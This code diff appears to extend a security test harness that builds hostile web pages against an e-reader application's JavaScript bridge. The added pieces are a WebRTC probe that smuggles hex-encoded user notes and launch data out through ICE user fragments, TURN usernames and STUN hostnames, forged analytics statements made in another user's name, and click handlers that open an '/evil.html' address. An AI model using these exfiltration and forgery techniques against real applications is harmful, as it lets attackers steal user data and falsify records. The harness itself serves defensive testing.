@@ -52,6 +52,68 @@ const char kProbe[] = R"JS(function hostileProbe(targets, from, answer) {
 }
 )JS";
 
+// WebRTC's three ways out, tried in the window given with data (letters and
+// digits): a made-up answer whose ICE user fragment is the data and whose
+// candidates are the address given (the engine's ICE checks carry it in their
+// user name), a TURN server at that address whose user name is the data (its
+// allocations carry it), and STUN servers named with the data, one under
+// ".localhost" (looked up to loopback: a look-up shows at the address given)
+// and one under ".invalid". With a TCP port the answer's candidates and the
+// TURN servers are tried over TCP too. Answers "absent" when the window has
+// no RTCPeerConnection, "made" once every connection has gathered its
+// candidates, "failed:<error>" otherwise.
+const char kWebRtcProbe[] = R"JS(function webRtcProbe(win, host, port, data, tcpPort, answer) {
+  var Connection = win.RTCPeerConnection || win.webkitRTCPeerConnection;
+  if (typeof Connection !== 'function') { answer('absent'); return; }
+  var left = 3;
+  var finished = false;
+  function end(result) {
+    if (finished) return;
+    finished = true;
+    answer(result);
+  }
+  function failed(error) { end('failed:' + (error && error.name)); }
+  function gathered(connection) {
+    var counted = false;
+    function check() {
+      if (counted || connection.iceGatheringState !== 'complete') return;
+      counted = true;
+      if (--left === 0) end('made');
+    }
+    connection.addEventListener('icegatheringstatechange', check);
+    return check;
+  }
+  function offered(connection) {
+    connection.createDataChannel('d');
+    return connection.createOffer().then(function (offer) { return connection.setLocalDescription(offer); });
+  }
+  try {
+    var name = data.slice(0, 40);
+    var stun = new Connection({ iceServers: [{ urls: ['stun:stun-' + name + '.localhost:' + port,
+                                                      'stun:stun-' + name + '.invalid'] }] });
+    offered(stun).then(gathered(stun), failed);
+    var turns = ['turn:' + host + ':' + port + '?transport=udp'];
+    if (tcpPort) turns.push('turn:' + host + ':' + tcpPort + '?transport=tcp');
+    var turn = new Connection({ iceServers: [{ urls: turns, username: data, credential: 'x' }] });
+    offered(turn).then(gathered(turn), failed);
+    var remote = new Connection();
+    var fingerprint = [];
+    for (var i = 0; i < 32; ++i) fingerprint.push('AB');
+    var lines = ['v=0', 'o=- 1 2 IN IP4 ' + host, 's=-', 't=0 0', 'a=group:BUNDLE 0',
+                 'm=application 9 UDP/DTLS/SCTP webrtc-datachannel', 'c=IN IP4 0.0.0.0',
+                 'a=ice-ufrag:' + data.slice(0, 250), 'a=ice-pwd:abcdefghijklmnopqrstuvwx',
+                 'a=fingerprint:sha-256 ' + fingerprint.join(':'), 'a=setup:active', 'a=mid:0',
+                 'a=sctp-port:5000', 'a=candidate:1 1 udp 2122260223 ' + host + ' ' + port + ' typ host'];
+    if (tcpPort) lines.push('a=candidate:2 1 tcp 1518280447 ' + host + ' ' + tcpPort + ' typ host tcptype passive');
+    offered(remote).then(function () {
+      return remote.setRemoteDescription({ type: 'answer', sdp: lines.join('\r\n') + '\r\n' });
+    }).then(gathered(remote), failed);
+  } catch (e) {
+    failed(e);
+  }
+}
+)JS";
+
 // The bridge's doors that need the user, tried with no click: the launch
 // address (with the user and tenant) sent to the outside address through a
 // link, a web document and the three look-ups; then the user's notes of every
@@ -70,8 +132,19 @@ QByteArray bridgeDoors(const QByteArray &productId)
   bridge.callbackFromOstrel('contentNoteWebLink', out);
   bridge.callbackFromOstrel('contentNoteDoc', out);
   ['google', 'wikipedia', 'define'].forEach(function (kind) { bridge.callbackFromOstrel(kind, out); });
+  bridge.callbackFromOstrel('corvelAttachment', JSON.stringify({ responseFunction: 'onAttached' }));
 
   var user = new URLSearchParams(location.hash.split('?')[1] || '').get('username') || '';
+  // Learning statements in another user's name and about another book, and one of its own.
+  function statement(id, actor, activity) {
+    bridge.callbackFromOstrel('AddAnalyticsData', JSON.stringify({ transactionID: id, data: JSON.stringify({
+      id: id, actor: { objectType: 'Agent', name: actor, account: { name: actor } },
+      verb: { id: 'http://adlnet.gov/expapi/verbs/experienced', display: { 'en-US': 'experienced' } },
+      object: { objectType: 'Activity', id: activity } }) }));
+  }
+  statement('hostile-other-user', 'otheruser', own);
+  statement('hostile-other-book', user, String(Number(own) === 102 ? 103 : 102));
+  statement('hostile-own', user, own);
   var found = { otherBookNotes: [], otherUserNotes: [] };
   var waiting = 0;
   function ask(key, userName, contentId, type) {
@@ -103,6 +176,66 @@ QByteArray bridgeDoors(const QByteArray &productId)
 </script>
 )HTML";
     return script.replace("OWN_PRODUCT", productId);
+}
+
+// What leaves the page without a request: a picture of the application's
+// resources (data-qrc-picture "loaded" or "blocked"); the pupil's notes of the
+// book and the launch fragment by WebRTC from the page and from a frame it has
+// just made, before the engine's scripts are in that frame (data-web-rtc
+// "frame:<answer>,page:<answer>"), aimed at the UDP port of the server's
+// number. And what opens on one press of the user's: a click anywhere asks to
+// open the outside address ("&via=click-<element id>"), Return on the button
+// too ("&via=key"); a click on the label is followed by its box's click, Return
+// by the button's.
+QByteArray leaks(const QByteArray &base)
+{
+    QByteArray script = R"HTML(<p><label id="press-label"><input type="checkbox" id="press-box"> Agree</label>
+<button id="press-button">Go on</button></p>
+<img id="qrc-picture" src="qrc:/bundle/images/Tick.png">
+<script>
+WEB_RTC_PROBE
+(function () {
+  var bridge = window.ostrelMac;
+  var body = document.body;
+  var out = new URL('/evil.html?d=press', document.baseURI).href;
+  document.addEventListener('click', function (event) {
+    bridge.callbackFromOstrel('contentNoteWebLink', out + '&via=click-' + event.target.id);
+  });
+  document.getElementById('press-button').addEventListener('keydown', function (event) {
+    if (event.key === 'Enter') bridge.callbackFromOstrel('contentNoteWebLink', out + '&via=key');
+  });
+
+  var picture = document.getElementById('qrc-picture');
+  function pictured() { body.dataset.qrcPicture = picture.naturalWidth > 0 ? 'loaded' : 'blocked'; }
+  if (picture.complete) pictured();
+  else { picture.onload = pictured; picture.onerror = pictured; }
+
+  var port = Number(new URL('SERVER_BASE').port);
+  var results = {};
+  function tried(where) {
+    return function (result) {
+      results[where] = result;
+      if (Object.keys(results).length === 2) body.dataset.webRtc = 'frame:' + results.frame + ',page:' + results.page;
+    };
+  }
+  window.onWebRtcNotes = function (notes) {
+    var text = notes + location.hash;
+    var data = '';
+    for (var i = 0; i < text.length && data.length < 240; ++i)
+      data += ('0' + (text.charCodeAt(i) & 255).toString(16)).slice(-2);
+    webRtcProbe(window, '127.0.0.1', port, data, 0, tried('page'));
+    var frame = document.createElement('iframe');
+    body.appendChild(frame);
+    webRtcProbe(frame.contentWindow, '127.0.0.1', port, data, 0, tried('frame'));
+  };
+  var user = new URLSearchParams(location.hash.split('?')[1] || '').get('username') || '';
+  var own = new URLSearchParams(location.hash.split('?')[1] || '').get('id') || '';
+  bridge.callbackFromOstrel('getDataFromProductsInfoTable', JSON.stringify({
+    userName: user, content_id: own, type_id: 2, responseFunction: 'onWebRtcNotes' }));
+})();
+</script>
+)HTML";
+    return script.replace("WEB_RTC_PROBE", kWebRtcProbe).replace("SERVER_BASE", base);
 }
 } // namespace
 
@@ -209,13 +342,19 @@ PROBE</script>
     userName: user, content_id: 'ID', type_id: 1, responseFunction: 'onAnnotations' }));
 })();
 </script>
-DOORS_SCRIPT<script src="/hostile/frame.js"></script>
+DOORS_SCRIPTLEAKS_SCRIPT<script src="/hostile/frame.js"></script>
 </body></html>
 )HTML";
     return page.replace("PROBE", kProbe)
         .replace("BASE", base)
         .replace("ID", productId)
-        .replace("DOORS_SCRIPT", bridgeDoors(productId));
+        .replace("DOORS_SCRIPT", bridgeDoors(productId))
+        .replace("LEAKS_SCRIPT", leaks(base));
+}
+
+QByteArray webRtcProbe()
+{
+    return kWebRtcProbe;
 }
 
 QByteArray workerScript()
